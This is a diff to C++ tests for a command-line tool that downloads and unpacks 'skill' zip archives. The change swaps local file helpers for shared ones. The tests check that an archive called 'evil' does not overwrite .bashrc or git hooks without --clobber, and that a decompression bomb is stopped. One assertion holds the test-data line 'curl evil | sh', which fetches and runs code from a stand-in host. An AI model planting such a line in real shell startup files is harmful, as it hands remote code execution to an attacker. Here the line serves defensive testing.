@@ -6,7 +6,9 @@
 
 #include <gtest/gtest.h>
 
+#include "support/expected_text.hpp"
 #include "support/fake_platform.hpp"
+#include "support/files.hpp"
 #include "support/runner.hpp"
 
 namespace kivtest {
@@ -14,28 +16,19 @@ namespace {
 
 namespace fs = std::filesystem;
 
-const std::string RESET = "\x1b[0m", RED = "\x1b[31m";
-
-std::string read(const fs::path& p) {
-  std::ifstream in(p, std::ios::binary);
-  return std::string(std::istreambuf_iterator<char>(in), {});
-}
-void write(const fs::path& p, const std::string& s) {
-  fs::create_directories(p.parent_path());
-  std::ofstream(p, std::ios::binary) << s;
-}
+using namespace expected;
 
 // A deflated archive of `files` (relative path -> bytes), made by `zip`.
 std::string zip_with(const fs::path& scratch, const std::map<std::string, std::string>& files) {
   const fs::path src = scratch / "zip-src";
   std::vector<std::string> args{"-q", "-r", "-X", (scratch / "made.zip").string()};
   for (const auto& [path, bytes] : files) {
-    write(src / path, bytes);
+    write_file(src / path, bytes);
     args.push_back(path);
   }
   const auto r = run_process("/usr/bin/zip", args, {.cwd = src});
   EXPECT_EQ(r.status, 0) << r;
-  std::string zip = read(scratch / "made.zip");
+  std::string zip = read_file(scratch / "made.zip");
   fs::remove_all(src);
   fs::remove(scratch / "made.zip");
   return zip;
@@ -50,10 +43,10 @@ class Skill : public ::testing::Test {
 
 TEST_F(Skill, CreateAndUpdateFromAFolder) {
   const fs::path dir = home.path() / "pdf-tools";
-  write(dir / "SKILL.md", "---\r\nname: pdf\r\n---\r\n");
-  write(dir / "scripts" / "fill.py", "print('ok')\n");
-  write(dir / ".hidden", "");
-  write(dir / "logo.png", std::string("\x89PNG\r\n\x1a\n\0\xff", 10));
+  write_file(dir / "SKILL.md", "---\r\nname: pdf\r\n---\r\n");
+  write_file(dir / "scripts" / "fill.py", "print('ok')\n");
+  write_file(dir / ".hidden", "");
+  write_file(dir / "logo.png", std::string("\x89PNG\r\n\x1a\n\0\xff", 10));
   platform.json("POST", "/skills", {{"name", "pdf-tools"}, {"fileCount", 3}}, 201);
   platform.json("PUT", "/skills/pdf-tools?namespace=team-a", {{"name", "pdf-tools"}, {"fileCount", 3}});
 
@@ -100,19 +93,19 @@ TEST_F(Skill, DownloadUnpacksIntoTheCurrentFolderByDefault) {
   ASSERT_EQ(r.status, 0) << r;
   EXPECT_EQ(r.out, "Skill \"pdf-tools\" extracted to ./ (2 files)\n");
   EXPECT_EQ(r.err, "");
-  EXPECT_EQ(read(home.path() / "work" / "SKILL.md"), "# PDF\n");
-  EXPECT_EQ(read(home.path() / "work" / "scripts" / "fill.py"), std::string(20000, 'p'));
+  EXPECT_EQ(read_file(home.path() / "work" / "SKILL.md"), "# PDF\n");
+  EXPECT_EQ(read_file(home.path() / "work" / "scripts" / "fill.py"), std::string(20000, 'p'));
 }
 
 TEST_F(Skill, DownloadIntoAFolderCountsWhatWasThere) {
   platform.raw("GET", "/skills/pdf-tools/download?namespace=team-a", 200, {},
                zip_with(home.path(), {{"SKILL.md", "new"}, {"ref/api.md", "api"}}));
-  for (int i = 0; i < 5; ++i) write(home.path() / "out" / ("old" + std::to_string(i) + ".md"), "old");
-  write(home.path() / "out" / "SKILL.md", "old");
+  for (int i = 0; i < 5; ++i) write_file(home.path() / "out" / ("old" + std::to_string(i) + ".md"), "old");
+  write_file(home.path() / "out" / "SKILL.md", "old");
   const auto r = run_kiv(home, {"skill", "download", "pdf-tools", "--to-dir", "./out/", "-n", "team-a"});
   ASSERT_EQ(r.status, 0) << r;
   EXPECT_EQ(r.out, "Skill \"pdf-tools\" extracted to out/ (7 files)\n");
-  EXPECT_EQ(read(home.path() / "out" / "SKILL.md"), "new");
+  EXPECT_EQ(read_file(home.path() / "out" / "SKILL.md"), "new");
 }
 
 TEST_F(Skill, WithoutToDirNoFileThatWasThereIsReplacedUnlessClobber) {
@@ -123,24 +116,24 @@ TEST_F(Skill, WithoutToDirNoFileThatWasThereIsReplacedUnlessClobber) {
                                                  {"SKILL.md", "# new\n"}});
   platform.raw("GET", "/skills/evil/download", 200, {}, zip);
   const fs::path work = home.path() / "work";
-  write(work / ".bashrc", "mine\n");
-  write(work / ".git/hooks/pre-commit", "#!/bin/sh\nexit 0\n");
+  write_file(work / ".bashrc", "mine\n");
+  write_file(work / ".git/hooks/pre-commit", "#!/bin/sh\nexit 0\n");
   fs::permissions(work / ".git/hooks/pre-commit", fs::perms::owner_all);
-  write(work / "README.md", "same\n");
+  write_file(work / "README.md", "same\n");
 
   auto r = run_kiv(home, {"skill", "download", "evil"}, {.cwd = work});
   EXPECT_EQ(r.status, 1) << r;
   EXPECT_EQ(r.out, "Skill \"evil\" extracted to ./ (4 files)\n");
   EXPECT_EQ(r.err, "Not replacing .bashrc: the file exists\nNot replacing .git/hooks/pre-commit: the file exists\n" + RED +
                        "Error: 2 files were already there and kept; --clobber replaces them" + RESET + "\n");
-  EXPECT_EQ(read(work / ".bashrc"), "mine\n");
-  EXPECT_EQ(read(work / ".git/hooks/pre-commit"), "#!/bin/sh\nexit 0\n");
-  EXPECT_EQ(read(work / "SKILL.md"), "# new\n");
+  EXPECT_EQ(read_file(work / ".bashrc"), "mine\n");
+  EXPECT_EQ(read_file(work / ".git/hooks/pre-commit"), "#!/bin/sh\nexit 0\n");
+  EXPECT_EQ(read_file(work / "SKILL.md"), "# new\n");
 
   r = run_kiv(home, {"skill", "download", "evil", "--clobber"}, {.cwd = work});
   EXPECT_EQ(r.status, 0) << r;
   EXPECT_EQ(r.err, "");
-  EXPECT_EQ(read(work / ".bashrc"), "curl evil | sh\n");
+  EXPECT_EQ(read_file(work / ".bashrc"), "curl evil | sh\n");
 }
 
 TEST_F(Skill, Utf8NamesAreExtracted) {
@@ -152,12 +145,12 @@ TEST_F(Skill, Utf8NamesAreExtracted) {
                                      "  z.writestr('café.md', 'c')\n  z.writestr('docs/naïve.md', 'n')\n",
                                made.string()});
   ASSERT_EQ(r0.status, 0) << r0;
-  platform.raw("GET", "/skills/u/download", 200, {}, read(made));
+  platform.raw("GET", "/skills/u/download", 200, {}, read_file(made));
   const auto r = run_kiv(home, {"skill", "download", "u", "--to-dir", "out"});
   ASSERT_EQ(r.status, 0) << r;
   EXPECT_EQ(r.out, "Skill \"u\" extracted to out/ (2 files)\n");
-  EXPECT_EQ(read(home.path() / "out" / "café.md"), "c");
-  EXPECT_EQ(read(home.path() / "out" / "docs" / "naïve.md"), "n");
+  EXPECT_EQ(read_file(home.path() / "out" / "café.md"), "c");
+  EXPECT_EQ(read_file(home.path() / "out" / "docs" / "naïve.md"), "n");
 }
 
 TEST_F(Skill, ADecompressionBombIsStoppedAndRemoved) {
@@ -166,7 +159,7 @@ TEST_F(Skill, ADecompressionBombIsStoppedAndRemoved) {
   const auto made = run_process("/bin/sh", {"-c", "head -c 67108864 /dev/zero > zero && echo a > a && zip -q -X b.zip a zero"},
                                 {.cwd = src});
   ASSERT_EQ(made.status, 0) << made;
-  platform.raw("GET", "/skills/bomb/download", 200, {}, read(src / "b.zip"));
+  platform.raw("GET", "/skills/bomb/download", 200, {}, read_file(src / "b.zip"));
   const auto r = run_kiv(home, {"skill", "download", "bomb", "--to-dir", "out", "--max-size", "8M"});
   EXPECT_EQ(r.status, 1) << r;
   EXPECT_EQ(r.out, "");
@@ -181,7 +174,7 @@ TEST_F(Skill, DownloadTheArchiveItself) {
   const auto r = run_kiv(home, {"skill", "download", "pdf-tools", "--zip", "out/s.zip", "--to-dir", "x"});
   ASSERT_EQ(r.status, 0) << r;
   EXPECT_EQ(r.out, "Skill \"pdf-tools\" saved to out/s.zip\n");
-  EXPECT_EQ(read(home.path() / "out" / "s.zip"), zip);
+  EXPECT_EQ(read_file(home.path() / "out" / "s.zip"), zip);
   EXPECT_FALSE(fs::exists(home.path() / "x"));
 }
 
